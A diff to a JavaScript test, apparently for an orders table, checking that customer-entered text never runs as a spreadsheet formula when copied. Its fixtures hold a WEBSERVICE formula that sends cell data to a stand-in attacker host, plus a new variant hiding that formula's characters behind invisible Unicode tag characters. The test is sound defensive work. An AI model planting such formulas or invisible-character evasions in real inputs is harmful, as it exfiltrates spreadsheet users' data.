@@ -194,10 +194,12 @@ test('a right click on a cell offers what its row offers, and leaves the rest of
 
 test('what a customer has written runs in no sheet, whatever menu copies it', async () => {
   const asks = '=WEBSERVICE("https://eve.example/?"&A1)'
+  // Letters that no font draws don't leave with a copy, and so hide no formula either.
+  const hidden = asks.replaceAll(/[=(]/g, '\u{E0041}$&')
   await drawOrders({
     data: [
       { id: 'o1', client: 'Acme', total: 1 },
-      { id: 'o2', client: asks, total: 2 },
+      { id: 'o2', client: hidden, total: 2 },
       { id: 'o3', client: `Eve\n${asks}`, total: 3 },
     ],
   })
